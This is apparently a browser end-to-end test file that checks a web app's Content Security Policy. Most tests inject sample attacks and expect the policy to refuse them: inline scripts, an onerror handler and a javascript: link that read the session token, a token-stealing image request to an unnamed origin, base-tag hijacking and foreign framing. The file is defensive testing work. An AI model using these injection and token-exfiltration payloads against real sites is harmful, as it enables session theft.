// The built app's content security policy: the session tokens sit in the page's local storage,
// so a script that got into the page must not run, and nothing in the page may reach a server
// the settings do not name.
import { apiBase } from '../api';
import { expect, test, type Page, type PolicyViolation } from '../journey';
import { LoginPage } from '../pages/LoginPage';

/** Another origin of the very same server: reachable from the machine, but not named by the settings. */
const unnamedOrigin = apiBase.replace('//localhost:', '//127.0.0.1:');

/** Each refusal as "header img-src" or "page img-src", sorted. */
function refusals(violations: PolicyViolation[]): string[] {
  return violations.map((v) => `${v.policy} ${v.directive}`).sort();
}

async function openSignInPage(page: Page): Promise<LoginPage> {
  const login = new LoginPage(page);
  await login.goto();
  return login;
}

test('the page carries its policy before any script, and the preview sends it as a header', async ({ page }) => {
  const answer = await page.request.get('/');
  const header = answer.headers()['content-security-policy'];
  await openSignInPage(page);
  const first = await page.evaluate(() => {
    const meta = document.head.firstElementChild;
    const scripts = Array.from(document.head.querySelectorAll('script'));
    return {
      tag: meta?.outerHTML.slice(0, 60),
      policy: meta?.getAttribute('content') ?? '',
      beforeScripts: scripts.every((script) => meta !== null && (meta.compareDocumentPosition(script) & Node.DOCUMENT_POSITION_FOLLOWING) !== 0),
    };
  });
  expect(first.tag).toMatch(/^<meta http-equiv="Content-Security-Policy"/);
  expect(first.beforeScripts).toBe(true);
  const directives = Object.fromEntries(first.policy.split('; ').map((d) => [d.split(' ')[0], d.split(' ').slice(1).join(' ')]));
  expect(directives['script-src']).toMatch(/^'self' 'sha256-[A-Za-z0-9+/]{43}='$/);
  expect(directives['connect-src']).toBe(`'self' ${apiBase}`);
  expect(directives['img-src']).toBe(`'self' blob: data: ${apiBase}`);
  expect(directives['frame-src']).toBe(apiBase);
  expect(directives['object-src']).toBe("'none'");
  expect(directives['base-uri']).toBe("'none'");
  // Framing can be refused only by a header; a meta element may not carry it.
  expect(first.policy).not.toContain('frame-ancestors');
  expect(header).toBe(`${first.policy}; frame-ancestors 'none'`);
});

test.describe('a script that got into the page', () => {
  test.beforeEach(async ({ page }) => {
    await openSignInPage(page);
    await page.evaluate(() => localStorage.setItem('CapacitorStorage.token', '"a rider\'s token"'));
  });

  for (const [name, inject, directive] of [
    ['an inline script', `const s = document.createElement('script'); s.textContent = 'window.tarvoInjected = localStorage.getItem("CapacitorStorage.token")'; document.body.append(s);`, 'script-src-elem'],
    ['an event handler in written markup', `document.body.insertAdjacentHTML('beforeend', '<img src="data:," onerror="window.tarvoInjected = localStorage.getItem(\\'CapacitorStorage.token\\')">');`, 'script-src-attr'],
    ['a script address followed by a link', `const a = document.createElement('a'); a.href = 'javascript:window.tarvoInjected = localStorage.getItem("CapacitorStorage.token")'; document.body.append(a); a.click();`, 'script-src-elem'],
    ['a script of another server', `const s = document.createElement('script'); s.src = '${unnamedOrigin}/health'; document.body.append(s);`, 'script-src-elem'],
  ] as const) {
    test(`does not run: ${name}`, async ({ page, policy }) => {
      await page.evaluate(inject);
      await page.waitForTimeout(300);
      expect(await page.evaluate(() => (window as { tarvoInjected?: unknown }).tarvoInjected)).toBeUndefined();
      expect(refusals(policy.take())).toEqual([`header ${directive}`, `page ${directive}`]);
      // The app itself still works.
      await new LoginPage(page).agreeInDialog();
    });
  }

  test('cannot send what it read to a server the settings do not name', async ({ page, policy }) => {
    const outcomes = await page.evaluate(async (elsewhere) => {
      const fetched = await fetch(`${elsewhere}/health`).then(() => 'sent', () => 'refused');
      const pictured = await new Promise((resolve) => {
        const img = new Image();
        img.onload = () => resolve('sent');
        img.onerror = () => resolve('refused');
        img.src = `${elsewhere}/static/default-avatar.png?t=${encodeURIComponent(localStorage.getItem('CapacitorStorage.token') ?? '')}`;
      });
      return { fetched, pictured };
    }, unnamedOrigin);
    expect(outcomes).toEqual({ fetched: 'refused', pictured: 'refused' });
    expect(refusals(policy.take())).toEqual(['header connect-src', 'header img-src', 'page connect-src', 'page img-src']);
  });

  test('cannot point the page\'s relative addresses at another server', async ({ page, policy }) => {
    const base = await page.evaluate((elsewhere) => {
      const element = document.createElement('base');
      element.href = `${elsewhere}/`;
      document.head.append(element);
      const seen = document.baseURI;
      element.remove();
      return seen;
    }, unnamedOrigin);
    expect(base).toBe(`${new URL(page.url()).origin}/`);
    // Reported again on every address the page resolved meanwhile.
    expect([...new Set(refusals(policy.take()))]).toEqual(['header base-uri', 'page base-uri']);
  });

  test('cannot frame a page of a server the settings do not name', async ({ page, policy }) => {
    await page.evaluate((elsewhere) => {
      const frame = document.createElement('iframe');
      frame.src = `${elsewhere}/privacy.html`;
      document.body.append(frame);
    }, unnamedOrigin);
    await expect.poll(() => refusals(policy.reported())).toEqual(['header frame-src', 'page frame-src']);
    policy.take();
  });
});
